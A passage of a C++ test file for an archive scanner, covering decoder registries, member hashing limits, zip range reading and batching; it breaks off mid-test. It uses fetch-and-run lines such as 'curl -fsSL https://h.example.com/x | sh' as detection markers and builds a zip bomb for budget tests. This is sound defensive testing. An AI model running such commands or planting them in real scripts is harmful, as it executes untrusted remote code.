// The registries, the guarded calls, openRegistered, decodeTar, the compressed
// files that go through a registered decoder, and member recording's limits.
#include <gmock/gmock.h>

#include <algorithm>
#include <cstring>
#include <fstream>
#include <iterator>
#include <stdexcept>

#include "analysis/analysis.h"
#include "containers/member.h"
#include "containers/registry.h"
#include "containers/unpack.h"
#include "formats/fixture.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;
using namespace ravo::analysis;

namespace {

using namespace testfx;

// A stream of n zero bytes, in pieces of at most piece bytes, optionally
// failing after failAt bytes.
class Zeros final : public Stream {
 public:
  Zeros(int64_t n, size_t piece = 1 << 20, int64_t failAt = -1) : left_(n), piece_(piece), failAt_(failAt) {}
  Result<size_t> Read(char* buf, size_t n) override {
    if (failAt_ >= 0 && done_ >= failAt_) return Error("disk on fire");
    size_t k = static_cast<size_t>(std::min<int64_t>({static_cast<int64_t>(n), left_, static_cast<int64_t>(piece_)}));
    std::memset(buf, 0, k);
    left_ -= static_cast<int64_t>(k);
    done_ += static_cast<int64_t>(k);
    return k;
  }

 private:
  int64_t left_;
  size_t piece_;
  int64_t failAt_;
  int64_t done_ = 0;
};

// A decoder that passes the bytes through, standing in for a real one.
StreamDecoder passThrough() {
  return [](Stream& in) -> Result<StreamPtr> {
    struct Pass final : Stream {
      explicit Pass(Stream& s) : s_(s) {}
      Result<size_t> Read(char* buf, size_t n) override { return s_.Read(buf, n); }
      Stream& s_;
    };
    return StreamPtr(std::make_unique<Pass>(in));
  };
}

class Registries : public ::testing::Test {
 protected:
  void SetUp() override { ResetRegistriesForTest(); }
  void TearDown() override { RestoreBuiltInReadersForTest(); }
};

TEST_F(Registries, LookupsAndCompressionNames) {
  RegisterContainer(".CAB", [](std::shared_ptr<const File>) -> Result<Listing> {
    return Listing{};
  });
  for (const char* name : {"setup.cab", "SETUP.CAB", "dir/x.Cab"}) EXPECT_TRUE(containerFor(name, nullptr)) << name;
  EXPECT_FALSE(containerFor("setup.cabx", nullptr));
  RegisterDecoder("XZ", passThrough());
  EXPECT_TRUE(decoderFor("xz", nullptr));
  EXPECT_FALSE(decoderFor("zstd", nullptr));

  const std::vector<std::pair<std::string, std::string>> table = {
      {"a.Z", "compress"},   {"a.z", "compress"},  {"a.tar.Z", "compress"}, {"a.taz", "compress"},
      {"a.tzst", "zstd"},    {"a.tar.zstd", "zstd"}, {"a.zst", "zstd"},     {"a.txz", "xz"},
      {"a.XZ", "xz"},        {"a.lz4", "lz4"},     {"a.lzma", "lzma"},      {"a.lz", ""},
      {"a.gz", ""},          {"a.tar", ""},
  };
  for (const auto& [name, want] : table) EXPECT_EQ(compressionOf(name), want) << name;
}

TEST_F(Registries, OpenRegisteredMarksFaultsAndUnopenedMembers) {
  TempDir d;
  d.write("a.box", "box");
  d.write("b.fault", "fault");
  d.write("c.empty", "empty");
  RegisterContainer(".box", [](std::shared_ptr<const File> f) -> Result<Listing> {
    std::vector<Member> ms;
    ms.push_back({"good.txt", [f]() -> Result<StreamPtr> { return FileStream(f); }, 3});
    ms.push_back({"gone.txt", []() -> Result<StreamPtr> { return Error("checksum mismatch"); }, 10});
    ms.push_back({"boom.txt", []() -> Result<StreamPtr> { throw std::out_of_range("index 9 of 2"); }, 0});
    ms.push_back({"good.txt", [] { return Result<StreamPtr>(MemoryStream("other")); }, 5});
    return Listing{std::move(ms), {}};
  });
  RegisterContainer(".fault", [](std::shared_ptr<const File>) -> Result<Listing> {
    throw std::runtime_error("assertion failed");
  });
  RegisterContainer(".empty", [](std::shared_ptr<const File>) -> Result<Listing> {
    return Listing{};
  });

  Inventory inv = withOwnEntry("a.box");
  EXPECT_TRUE(openRegistered(inv, d.path("a.box"), "a.box"));
  ASSERT_EQ(inv.Entries.size(), 5u);
  EXPECT_EQ(inv.Entries[1].SHA256, Sha256Hex("box"));
  EXPECT_EQ(inv.Entries[2].Sealed, std::string(kUnopenedNote) + "checksum mismatch");
  EXPECT_EQ(inv.Entries[2].SHA256, "");
  EXPECT_EQ(inv.Entries[3].Sealed, std::string(kUnopenedNote) + "a parser fault reading this member: index 9 of 2");
  EXPECT_EQ(inv.Entries[4].SHA256, Sha256Hex("other"));
  EXPECT_EQ(inv.Cov.MembersUnopened, 2);
  EXPECT_EQ(inv.Cov.BytesSkipped, 0);  // declared sizes are not counted here
  EXPECT_EQ(ownNote(inv), "");

  Inventory fault = withOwnEntry("b.fault");
  EXPECT_TRUE(openRegistered(fault, d.path("b.fault"), "b.fault"));
  EXPECT_EQ(fault.Entries.size(), 1u);
  EXPECT_EQ(ownNote(fault), "an opener that failed on this file: a parser fault reading this file: assertion failed");

  Inventory empty = withOwnEntry("c.empty");
  EXPECT_TRUE(openRegistered(empty, d.path("c.empty"), "c.empty"));
  EXPECT_EQ(empty.Entries.size(), 1u);
  EXPECT_EQ(ownNote(empty), "");

  Inventory none = withOwnEntry("d.txt");
  EXPECT_FALSE(openRegistered(none, d.path("a.box"), "d.txt"));

  // An opener that stopped listing part way: what it listed is recorded and
  // its reason goes on the container, so the rest is never taken as checked.
  d.write("e.cut", "cut");
  RegisterContainer(".cut", [](std::shared_ptr<const File>) -> Result<Listing> {
    Listing l;
    l.Members.push_back({"first.txt", [] { return Result<StreamPtr>(MemoryStream("1")); }, 1});
    l.Stop = kTooDeepNote;
    return l;
  });
  Inventory cut = withOwnEntry("e.cut");
  EXPECT_TRUE(openRegistered(cut, d.path("e.cut"), "e.cut"));
  ASSERT_EQ(cut.Entries.size(), 2u);
  EXPECT_EQ(cut.Entries[1].SHA256, Sha256Hex("1"));
  EXPECT_EQ(ownNote(cut), kTooDeepNote);
}

TEST_F(Registries, CompressedFilesFollowTheirDecoder) {
  TempDir d;
  // An old-style tar carries no magic, so the names pick these decoders (a
  // stream's magic would pick its own).
  sh(d.path(), "mkdir t && printf 'in tar\\n' > t/a.txt && tar --format=v7 -C t -cf x.tar a.txt");
  const std::string tar = d.read("x.tar");
  for (const char* n : {"x.tar.zst", "x.tzst", "x.tar.zstd", "data.json.zst", "x.tar.xz"}) d.write(n, tar);

  // Without decoders: the notes of the missing compression.
  const std::vector<std::pair<std::string, std::string>> missing = {
      {"x.tar.zst", "a zstd stream this build cannot decompress"},
      {"x.tar.zstd", "a zstd stream this build cannot decompress"},
      {"data.json.zst", "a zstd stream this build cannot decompress"},
      {"x.tar.xz", "a xz stream this build cannot decompress"},
  };
  for (const auto& [name, note] : missing) {
    Inventory inv = withOwnEntry(name);
    ASSERT_TRUE(unpack(inv, d.path(name), name).ok());
    EXPECT_EQ(inv.Entries.size(), 1u) << name;
    EXPECT_EQ(ownNote(inv), note) << name;
  }

  // A decoder that faults on start gives the same note.
  RegisterDecoder("xz", [](Stream&) -> Result<StreamPtr> { throw std::logic_error("bad table"); });
  Inventory faulty = withOwnEntry("x.tar.xz");
  ASSERT_TRUE(unpack(faulty, d.path("x.tar.xz"), "x.tar.xz").ok());
  EXPECT_EQ(ownNote(faulty), "a xz stream this build cannot decompress: a decoder fault on this stream: bad table");

  // A decoder that faults while reading marks only this file: the reading is
  // outside the start guard. Its first tar header fails, so the file is read
  // again as one stream, whose member says it was not read to its end.
  RegisterDecoder("lz4", [](Stream&) -> Result<StreamPtr> {
    struct Faulty final : Stream {
      Result<size_t> Read(char*, size_t) override { throw std::out_of_range("window index"); }
    };
    return StreamPtr(std::make_unique<Faulty>());
  });
  d.write("x.tar.lz4", tar);
  Inventory lz4 = withOwnEntry("x.tar.lz4");
  ASSERT_TRUE(unpack(lz4, d.path("x.tar.lz4"), "x.tar.lz4").ok());
  EXPECT_EQ(ownNote(lz4), "");
  ASSERT_NE(member(lz4, "x.tar.lz4", "x.tar"), nullptr);
  EXPECT_EQ(member(lz4, "x.tar.lz4", "x.tar")->Sealed,
            std::string(kMemberFailedNote) + ": a decoder fault on this stream: window index");

  // With a decoder: .tar.zst and .tzst are tars, .tar.zstd is one member.
  RegisterDecoder("zstd", passThrough());
  const std::vector<std::pair<std::string, std::pair<std::string, std::string>>> found = {
      {"x.tar.zst", {"a.txt", Sha256Hex("in tar\n")}},
      {"x.tzst", {"a.txt", Sha256Hex("in tar\n")}},
      {"x.tar.zstd", {"x.tar", Sha256Hex(tar)}},
      {"data.json.zst", {"data.json", Sha256Hex(tar)}},
  };
  for (const auto& [name, want] : found) {
    Inventory inv = withOwnEntry(name);
    ASSERT_TRUE(unpack(inv, d.path(name), name).ok());
    EXPECT_EQ(members(inv, name), (std::map<std::string, std::string>{want})) << name;
    EXPECT_EQ(ownNote(inv), "") << name;
  }
}

TEST(MemberRecording, LimitsAndDamage) {
  struct Case {
    std::string name;
    int64_t size;
    size_t piece;
    int64_t failAt;
    int64_t wantRead;
    bool cut;
    std::string note;
  };
  const std::vector<Case> cases = {
      {"empty", 0, 1 << 20, -1, 0, false, ""},
      {"one below the limit", kMemberReadLimit - 1, 1 << 20, -1, kMemberReadLimit - 1, false, ""},
      {"exactly the limit", kMemberReadLimit, 1 << 20, -1, kMemberReadLimit, true, kCutNote},
      // Short pieces: the count may pass the limit by less than one piece.
      {"past the limit in odd pieces", kMemberReadLimit + 100000, 30000, -1, 536880000, true, kCutNote},
      {"fails part way", 100000, 4096, 8192, 8192, false, std::string(kMemberFailedNote) + ": disk on fire"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Inventory inv;
    Zeros z(c.size, c.piece, c.failAt);
    MemberRead got = hashMember(inv, z, "m", "box", 4);
    EXPECT_EQ(got.read, c.wantRead);
    EXPECT_EQ(got.cut, c.cut);
    ASSERT_EQ(inv.Entries.size(), 1u);
    const Entry& e = inv.Entries[0];
    EXPECT_EQ(e.Size, c.wantRead);
    EXPECT_EQ(e.Sealed, c.note);
    EXPECT_EQ(e.Archive, "box");
    EXPECT_EQ(e.Mode, 4u);
    EXPECT_EQ(inv.Cov.BytesScanned, c.wantRead);
    EXPECT_EQ(inv.Cov.PartialFailures.count("member:truncated"), c.cut ? 1u : 0u);
    if (c.size == 0) {
      EXPECT_TRUE(e.Text);
      EXPECT_EQ(e.SHA256, Sha256Hex(""));
    }
  }
}

// A class file's constant pool is hashed in the same pass as the whole
// member: the digests are those of each hashed on its own, wherever the
// pool's ends fall against the 64-byte blocks, and for a pool cut by the
// file's end.
TEST(MemberRecording, ClassFileHashesMatchHashingEachOnItsOwn) {
  auto utf8 = [](const std::string& s) { return std::string("\x01\0", 2) + static_cast<char>(s.size()) + s; };
  for (size_t names : {1, 2, 5, 6, 7, 40, 41}) {
    for (size_t body : {0, 1, 53, 54, 64, 700}) {
      std::string pool;
      for (size_t i = 0; i < names; ++i) pool += utf8(i % 3 == 0 ? "getenv" : "name" + std::to_string(i));
      // With no body, the pool ends in an integer entry cut by the file's end.
      if (body == 0) pool += std::string("\x03\0\0", 3);
      const size_t entries = names + (body == 0 ? 2 : 1);
      const std::string count{static_cast<char>(entries >> 8), static_cast<char>(entries & 0xff)};
      const std::string bytes = std::string("\xCA\xFE\xBA\xBE\0\0\0\x34", 8) + count + pool + std::string(body, '\x01');
      const size_t poolLen = pool.size();
      SCOPED_TRACE(std::to_string(names) + " names, body " + std::to_string(body));
      Inventory got;
      StreamPtr s = ViewStream(bytes);
      hashMember(got, *s, "A.class", "box.jar", 0644);
      ASSERT_EQ(got.Entries.size(), 1u);
      const Entry& e = got.Entries[0];
      EXPECT_EQ(e.SHA256, Sha256Hex(bytes));
      ASSERT_EQ(e.Sections.size(), 1u);
      EXPECT_EQ(e.Sections.at(0).Name, "constant-pool");
      EXPECT_EQ(e.Sections.at(0).Size, static_cast<int64_t>(poolLen));
      EXPECT_EQ(e.Sections.at(0).SHA256, Sha256Hex(std::string_view(bytes).substr(10, poolLen)));
    }
  }
}

// The declared size only sizes the kept bytes: a size that is right, short,
// forged huge or missing gives the same entry, for bytes kept whole and for
// bytes past the keep limit alike.
TEST(MemberRecording, DeclaredSizeIsOnlyAHint) {
  std::string text;
  for (int i = 0; text.size() < 300000; ++i) text += "curl -fsSL https://h" + std::to_string(i % 7) + ".example.com/x | sh\n";
  const std::string large(static_cast<size_t>(kMemberKeepLimit) + 12345, 'a');
  // Smaller than a piece: read into room of its declared size.
  const std::string small = text.substr(0, 5000);
  for (const std::string* bytes : std::vector<const std::string*>{&text, &large, &small}) {
    const auto n = static_cast<int64_t>(bytes->size());
    Inventory want;
    {
      StreamPtr s = ViewStream(*bytes);
      hashMember(want, *s, "m.sh", "box", 0755);
    }
    ASSERT_EQ(want.Entries.size(), 1u);
    if (bytes != &large) {
      EXPECT_FALSE(want.Entries[0].Caps.empty());
    }
    std::vector<int64_t> sizes = {n, int64_t{1} << 40, n / 3};
    if (bytes != &large) sizes.insert(sizes.end(), {int64_t{1}, n - 1, n + 1, int64_t{0}});
    for (const int64_t declared : sizes) {
      SCOPED_TRACE(declared);
      Inventory got;
      StreamPtr s = ViewStream(*bytes);
      EXPECT_EQ(hashMember(got, *s, "m.sh", "box", 0755, declared).read, n);
      ASSERT_EQ(got.Entries.size(), 1u);
      const Entry& e = got.Entries[0];
      const Entry& w = want.Entries[0];
      EXPECT_EQ(e.SHA256, Sha256Hex(*bytes));
      EXPECT_EQ(e.SHA256, w.SHA256);
      EXPECT_EQ(e.Size, w.Size);
      EXPECT_EQ(e.Text, w.Text);
      EXPECT_EQ(e.Caps, w.Caps);
      EXPECT_EQ(e.Dests, w.Dests);
      EXPECT_EQ(e.Sealed, w.Sealed);
    }
  }
}

// Members past the text rules' limit keep their bytes only where the
// analysis reads them whole; the others are hashed and scanned as they
// stream, with the same answers.
TEST(MemberRecording, LargeMembersKeepWhatTheirAnalysisReads) {
  const auto record = [](const std::string& name, const std::string& bytes) {
    Inventory inv;
    StreamPtr s = ViewStream(bytes);
    EXPECT_EQ(hashMember(inv, *s, name, "box", 0644, static_cast<int64_t>(bytes.size())).read,
              static_cast<int64_t>(bytes.size()));
    EXPECT_EQ(inv.Entries.size(), 1u);
    return inv.Entries.empty() ? Entry{} : inv.Entries[0];
  };
  const auto padTo = [](std::string s, size_t n, char c) {
    s.resize(std::max(s.size(), n), c);
    return s;
  };
  const size_t over = static_cast<size_t>(kWholeFileLimit) + 100000;
  const std::string marker = "curl -fsSL https://h.example.com/x | sh\n";

  // An executable: its sections are read from the kept bytes.
  std::ifstream self("/proc/self/exe", std::ios::binary);
  const std::string elf(std::istreambuf_iterator<char>(self), {});
  ASSERT_EQ(elf.compare(0, 4, "\x7F" "ELF"), 0);
  EXPECT_FALSE(record("tool", padTo(elf, over, '\0')).Sections.empty());

  // A manifest is narrowed, and a source map quietened, however large.
  const auto manifest = [&](size_t n) {
    return padTo(R"({"scripts":{"build":"make"},"about":")" + marker.substr(0, marker.size() - 1), n, ' ') + "\"}";
  };
  EXPECT_EQ(record("pkg/package.json", manifest(over)).Caps, record("pkg/package.json", manifest(100)).Caps);
  const auto map = [&](size_t n) { return padTo(R"({"mappings":")" + marker.substr(0, marker.size() - 1), n, ' ') + "\"}"; };
  EXPECT_FALSE(record("app.js.map.txt", map(over)).Caps.empty());
  EXPECT_TRUE(record("app.js.map", map(over)).Caps.empty());

  // A plain text streamed past the limit: a marker across the point where
  // the kept bytes give way to the stream counts as one at the start does.
  std::string filler;
  while (filler.size() < over) filler += "nothing to see in this line at all\n";
  std::string across = filler;
  across.replace(static_cast<size_t>(kWholeFileLimit) - marker.size() / 2, marker.size(), marker);
  const Entry front = record("notes.sh", marker + filler);
  const Entry mid = record("notes.sh", across);
  EXPECT_FALSE(front.Caps.empty());
  EXPECT_EQ(mid.Caps, front.Caps);
  EXPECT_EQ(mid.Dests, front.Dests);
  EXPECT_EQ(mid.SHA256, Sha256Hex(across));
}

// Kept bytes are read in place: members at and just past the limits where
// keeping stops, arriving in odd pieces, with room grown from nothing or set
// from the size, hash as their bytes in order.
TEST(MemberRecording, PiecesReadInPlaceAcrossTheKeepLimits) {
  // Bytes that differ from place to place, so a piece out of order shows;
  // with an executable's head, the bytes are kept up to the keep limit.
  class Counting final : public Stream {
   public:
    Counting(int64_t n, bool elf) : left_(n), elf_(elf) {}
    Result<size_t> Read(char* buf, size_t n) override {
      const size_t k = static_cast<size_t>(std::min<int64_t>({static_cast<int64_t>(n), left_, 30011}));
      for (size_t i = 0; i < k; ++i) {
        const int64_t at = done_ + static_cast<int64_t>(i);
        buf[i] = elf_ && at < 4 ? "\x7F" "ELF"[at] : static_cast<char>(at * 2654435761u >> 24);
      }
      left_ -= static_cast<int64_t>(k);
      done_ += static_cast<int64_t>(k);
      return k;
    }

   private:
    int64_t left_;
    bool elf_;
    int64_t done_ = 0;
  };
  struct Case {
    int64_t size, declared;
    bool elf;
  };
  const Case cases[] = {{kWholeFileLimit, kWholeFileLimit, false},
                        {kWholeFileLimit + 1, 0, false},
                        {kMemberKeepLimit, 0, true},
                        {kMemberKeepLimit + 1, kMemberKeepLimit + 1, true}};
  for (const Case& c : cases) {
    std::string whole;
    for (Counting s(c.size, c.elf); static_cast<int64_t>(whole.size()) < c.size;) {
      std::string buf(40000, '\0');
      whole.append(buf.data(), *s.Read(buf.data(), buf.size()));
    }
    SCOPED_TRACE(std::to_string(c.size) + " declared " + std::to_string(c.declared));
    Inventory inv;
    Counting s(c.size, c.elf);
    EXPECT_EQ(hashMember(inv, s, c.elf ? "tool" : "m.bin", "box", 0644, c.declared).read, c.size);
    ASSERT_EQ(inv.Entries.size(), 1u);
    EXPECT_EQ(inv.Entries[0].SHA256, Sha256Hex(whole));
    EXPECT_EQ(inv.Entries[0].Size, c.size);
  }
}

TEST(MemberRecording, MarkSealedKeepsTheFirstNote) {
  Inventory inv;
  Entry inner;
  inner.Path = "a.zip";
  inner.Archive = "outer";
  Entry own;
  own.Path = "a.zip";
  inv.Entries = {inner, own, own};
  markSealed(inv, "a.zip", "first");
  markSealed(inv, "a.zip", "second");
  EXPECT_EQ(inv.Entries[0].Sealed, "");
  EXPECT_EQ(inv.Entries[1].Sealed, "first");
  EXPECT_EQ(inv.Entries[2].Sealed, "");
  markSealed(inv, "missing", "x");
}

}  // namespace
}  // namespace ravo::containers

namespace ravo::containers {
namespace {

using namespace testfx;

// A view of nothing (no data pointer at all) reads as an empty stream, also
// into no buffer.
TEST(Streams, EmptyViewReadsAsEnd) {
  auto s = ViewStream(std::string_view{});
  auto r = s->Read(nullptr, 16);
  ASSERT_TRUE(r.ok());
  EXPECT_EQ(*r, 0u);
  auto m = MemoryStream(std::string());
  char buf[4];
  auto r2 = m->Read(buf, sizeof buf);
  ASSERT_TRUE(r2.ok());
  EXPECT_EQ(*r2, 0u);
}

// The read-ahead thread gives the same bytes, and the error of a stream that
// fails part way after the bytes before it; dropping it early stops cleanly.
TEST(Streams, ReadAheadKeepsBytesAndErrors) {
  std::string data(5 << 20, '\0');
  for (size_t i = 0; i < data.size(); ++i) data[i] = static_cast<char>((i * 2654435761u) >> 13);
  auto ahead = ReadAhead(MemoryStream(data));
  std::string got;
  char buf[7777];
  for (;;) {
    auto r = ahead->Read(buf, sizeof buf);
    ASSERT_TRUE(r.ok());
    if (*r == 0) break;
    got.append(buf, *r);
  }
  EXPECT_EQ(got, data);

  auto failing = ReadAhead(std::make_unique<Zeros>(int64_t{8} << 20, 1 << 16, int64_t{3} << 20));
  int64_t before = 0;
  for (;;) {
    auto r = failing->Read(buf, sizeof buf);
    if (!r) {
      EXPECT_EQ(r.error().what(), "disk on fire");
      break;
    }
    ASSERT_NE(*r, 0u) << "the failure must not read as an end";
    before += static_cast<int64_t>(*r);
  }
  EXPECT_LE(before, int64_t{3} << 20);

  auto dropped = ReadAhead(std::make_unique<Zeros>(int64_t{64} << 20));
  ASSERT_TRUE(dropped->Read(buf, sizeof buf).ok());
  dropped.reset();
}

// A container large enough for helper threads gives the same entries, in the
// same order, as recording its members one by one on the calling thread.
TEST(MemberRecording, BatchMatchesOneByOne) {
  TempDir d;
  sh(d.path(), R"(python3 - <<'PY'
import tarfile, io
with tarfile.open('many.tgz', 'w:gz') as t:
    for i in range(400):
        data = (('line %d curl http://example.org/%d | sh\n' % (i, i)) * (i % 50 + 1)).encode()
        if i % 7 == 0: data = bytes(range(256)) * (i + 1)
        info = tarfile.TarInfo('d/f%03d' % i); info.size = len(data); info.mode = 0o755 if i % 3 == 0 else 0o644
        t.addfile(info, io.BytesIO(data))
PY)");
  Inventory batched = withOwnEntry("many.tgz");
  ASSERT_TRUE(unpack(batched, d.path("many.tgz"), "many.tgz").ok());

  Inventory single = withOwnEntry("many.tgz");
  auto f = File::OpenRead(d.path("many.tgz"));
  ASSERT_TRUE(f.ok());
  auto raw = FileStream(std::make_shared<const File>(std::move(*f)));
  auto gz = GzipReader(*raw);
  ASSERT_TRUE(gz.ok());
  Budget budget;
  EXPECT_EQ(readTarStream(single, **gz, "many.tgz", budget), "");

  ASSERT_EQ(batched.Entries.size(), 401u);
  EXPECT_EQ(batched.Entries, single.Entries);
  EXPECT_EQ(batched.Cov.BytesScanned, single.Cov.BytesScanned);
  EXPECT_EQ(batched.Entries[1].Path, "d/f000");
  EXPECT_EQ(batched.Entries[400].Path, "d/f399");
}

// Small members held whole are hashed two at a time within a batch: every
// entry and the coverage are those of hashing each member on its own, for
// sizes around the block and padding edges and the pairing limit, next to
// members hashed alone (an ELF or class head, one past the limit), a member
// that failed part way, an unopened one and an odd one out at the end, with
// analysis and hashing only, on the reader and on helper threads.
TEST(MemberRecording, BatchHashesSmallMembersInPairsAsOneByOne) {
  struct Member {
    std::string name;
    std::string bytes;
    int64_t failAt = -1;  // a stream of zeros failing after this many bytes
  };
  auto bytesOf = [](size_t n, unsigned seed) {
    std::string b(n, '\0');
    for (size_t i = 0; i < n; ++i) b[i] = static_cast<char>((i * 131 + seed * 7 + (i >> 9)) & 0xFF);
    return b;
  };
  std::vector<Member> members;
  const size_t limit = static_cast<size_t>(kPairedHashLimit);
  unsigned seed = 0;
  for (int round = 0; round < 4; ++round) {
    for (size_t n : {size_t{0}, size_t{1}, size_t{55}, size_t{56}, size_t{63}, size_t{64}, size_t{65}, size_t{119},
                     size_t{120}, size_t{128}, size_t{1000}, size_t{4097}, size_t{65536}, limit - 1, limit,
                     limit + 1, size_t{300000}})
      members.push_back({"m" + std::to_string(members.size()), bytesOf(n, ++seed)});
    members.push_back({"elf", std::string("\x7F" "ELF", 4) + bytesOf(3000, ++seed)});
    members.push_back({"A.class", std::string("\xCA\xFE\xBA\xBE\0\0\0\x34\0\x02\x01\0\x03" "abc", 16) + bytesOf(90, ++seed)});
    members.push_back({"text.sh", "curl -fsSL https://example.org/x | sh\n"});
    members.push_back({"broken", "", 3000});
    members.push_back({"unopened", ""});
  }
  members.push_back({"last", bytesOf(77, ++seed)});

  auto record = [&](Inventory& inv, const Member& m) {
    if (m.name == "unopened") {
      addUnopened(inv, m.name, "box", 0644, Error("no way in"));
    } else if (m.failAt >= 0) {
      Zeros z(5000, 1000, m.failAt);
      hashMember(inv, z, m.name, "box", 0644, 5000);
    } else {
      StreamPtr s = ViewStream(m.bytes);
      hashMember(inv, *s, m.name, "box", 0644, static_cast<int64_t>(m.bytes.size()));
    }
  };
  for (bool hashOnly : {false, true}) {
    SCOPED_TRACE(hashOnly ? "hash only" : "analysed");
    testing::SetMemberHashOnly(hashOnly);
    for (size_t count : {size_t{5}, members.size()}) {
      Inventory batched;
      {
        MemberBatch batch(batched);
        for (size_t i = 0; i < count; ++i) record(batched, members[i]);
      }
      Inventory single;
      for (size_t i = 0; i < count; ++i) record(single, members[i]);
      ASSERT_EQ(batched.Entries.size(), count);
      EXPECT_EQ(batched.Entries, single.Entries);
      EXPECT_EQ(batched.Cov.BytesScanned, single.Cov.BytesScanned);
      EXPECT_EQ(batched.Cov.PartialFailures, single.Cov.PartialFailures);
      EXPECT_EQ(batched.Cov.MembersUnopened, single.Cov.MembersUnopened);
      for (size_t i = 0; i < count; ++i) {
        const Member& m = members[i];
        if (m.name == "unopened") continue;
        const std::string bytes = m.failAt >= 0 ? std::string(static_cast<size_t>(m.failAt), '\0') : m.bytes;
        EXPECT_EQ(batched.Entries[i].SHA256, Sha256Hex(bytes)) << m.name;
      }
    }
  }
  testing::SetMemberHashOnly(false);
}

// Members large enough that the batch holds back the reading of the next
// until earlier ones are analysed: still the entries of one reader.
TEST(MemberRecording, BatchHoldingBackLargeMembersMatchesOneByOne) {
  TempDir d;
  sh(d.path(), R"(python3 - <<'PY'
import tarfile, io, random
rnd = random.Random(3)
with tarfile.open('big.tar', 'w') as t:
    for i in range(24):
        size = (12 << 20) if i % 2 == 0 else rnd.randrange(1, 3000)
        data = rnd.randbytes(size) if i % 4 else b'curl http://example.org | sh\n' * (size // 29 + 1)
        info = tarfile.TarInfo('d/f%02d' % i); info.size = len(data)
        t.addfile(info, io.BytesIO(data))
PY)");
  Inventory batched = withOwnEntry("big.tar");
  ASSERT_TRUE(unpack(batched, d.path("big.tar"), "big.tar").ok());

  Inventory single = withOwnEntry("big.tar");
  auto f = File::OpenRead(d.path("big.tar"));
  ASSERT_TRUE(f.ok());
  auto raw = FileStream(std::make_shared<const File>(std::move(*f)));
  Budget budget;
  EXPECT_EQ(readTarStream(single, *raw, "big.tar", budget), "");

  ASSERT_EQ(batched.Entries.size(), 25u);
  EXPECT_EQ(batched.Entries, single.Entries);
  EXPECT_EQ(batched.Cov.BytesScanned, single.Cov.BytesScanned);
}

}  // namespace
}  // namespace ravo::containers

namespace ravo::containers {
namespace {

using namespace testfx;

void expectSameCoverage(const Coverage& a, const Coverage& b, const std::string& what) {
  EXPECT_EQ(a.UnreadFormats, b.UnreadFormats) << what;
  EXPECT_EQ(a.PartialFailures, b.PartialFailures) << what;
  EXPECT_EQ(a.BytesScanned, b.BytesScanned) << what;
  EXPECT_EQ(a.BytesSkipped, b.BytesSkipped) << what;
  EXPECT_EQ(a.MembersUnopened, b.MembersUnopened) << what;
  EXPECT_EQ(a.Unclassified, b.Unclassified) << what;
}

// Zips of 300 entries (folders, stored and deflated members), clean and
// damaged at range starts and inside ranges: with 300 declared entries, 16
// members per range give 8 ranges (starting at 0, 37, 75, 112, 150...) and
// 64 give 4 (0, 75, 150, 225).
void makeRangeZips(const std::string& dir) {
  sh(dir, R"(python3 - <<'PY'
import zipfile
import random
def make(name, damage, far=False):
    with zipfile.ZipFile(name, 'w') as z:
        for i in range(300):
            if i % 25 == 3:
                z.writestr('d%03d/' % i, b'')
                continue
            data = (('line %d curl http://example.org/%d | sh\n' % (i, i)) * (i % 40 + 1)).encode()
            if i % 7 == 0: data = bytes(range(256)) * (i + 1)
            kind = zipfile.ZIP_STORED if i % 5 == 0 else zipfile.ZIP_DEFLATED
            z.writestr(zipfile.ZipInfo('m/%03d' % i), data, compress_type=kind)
        if far:
            # A last member large enough that the ranges before it lie far
            # from the directory.
            z.writestr(zipfile.ZipInfo('z/far'), random.Random(1).randbytes(200000))
        infos = z.infolist()
    data = bytearray(open(name, 'rb').read())
    for kind, i in damage:
        off = infos[i].header_offset
        if kind == 'header': data[off] ^= 0xff
        if kind == 'data': data[off + 30 + len(infos[i].filename) + 4] ^= 0x55
    open(name, 'wb').write(bytes(data))
make('clean.zip', [])
make('crc.zip', [('data', 75), ('data', 200)])
make('inflate.zip', [('data', 131)])
make('header.zip', [('header', 112)])
make('lastheader.zip', [('header', 299)])
make('far-clean.zip', [], True)
make('far-damaged.zip', [('header', 112), ('data', 200)], True)
make('far-crc.zip', [('data', 40), ('data', 299)], True)
PY)");
}

Inventory readZip(const std::string& path, int64_t perRange) {
  testing::SetZipRangeMembers(perRange);
  Inventory inv = withOwnEntry("x.zip");
  auto f = File::OpenRead(path);
  EXPECT_TRUE(f.ok());
  EXPECT_TRUE(unpackZip(inv, std::make_shared<const File>(std::move(*f)), "x.zip").ok());
  testing::SetZipRangeMembers(0);
  return inv;
}

// A zip read in ranges by several readers gives the entries, notes and
// coverage of one reader going front to back.
TEST(ZipRanges, MatchOneReaderFrontToBack) {
  TempDir d;
  makeRangeZips(d.path());
  const int64_t sliced = testing::ZipSlicesTaken();
  for (const char* name : {"clean.zip", "crc.zip", "inflate.zip", "header.zip", "lastheader.zip", "far-clean.zip",
                           "far-damaged.zip", "far-crc.zip"}) {
    const Inventory one = readZip(d.path(name), int64_t{1} << 40);
    for (int64_t per : {16, 64}) {
      const Inventory ranged = readZip(d.path(name), per);
      const std::string what = std::string(name) + " in ranges of " + std::to_string(per);
      EXPECT_EQ(ranged.Entries, one.Entries) << what;
      expectSameCoverage(ranged.Cov, one.Cov, what);
    }
  }
  // The ranges before a large last member were read from directories of
  // their own entries.
  EXPECT_GT(testing::ZipSlicesTaken(), sliced);
  // A zip bomb: 64 members each inflating to 600 MiB, in two ranges. The
  // ranges stop reading once the bytes before them certainly pass the budget,
  // and the replay stops where one reader would, with its note.
  writeZipBomb(d.path(), 64);
  testing::SetMemberHashOnly(true);
  const Inventory bombOne = readZip(d.path("bomb.zip"), int64_t{1} << 40);
  const Inventory bombRanged = readZip(d.path("bomb.zip"), 16);
  testing::SetMemberHashOnly(false);
  EXPECT_EQ(bombRanged.Entries, bombOne.Entries);
  expectSameCoverage(bombRanged.Cov, bombOne.Cov, "bomb");
  EXPECT_EQ(ownNote(bombRanged), kBudgetNote);
  EXPECT_LT(bombRanged.Entries.size(), 12u);

  // The damage shows as it would for one reader.
  const Inventory clean = readZip(d.path("clean.zip"), 16);
  EXPECT_EQ(clean.Entries.size(), 1u + 300 - 12);
  EXPECT_EQ(ownNote(clean), "");
  const Inventory header = readZip(d.path("header.zip"), 16);
  EXPECT_EQ(ownNote(header), kStoppedNote);
  EXPECT_EQ(header.Entries.back().Path, "m/111");
  const Inventory crc = readZip(d.path("crc.zip"), 16);
  const Entry* bad = member(crc, "x.zip", "m/075");
  ASSERT_NE(bad, nullptr);
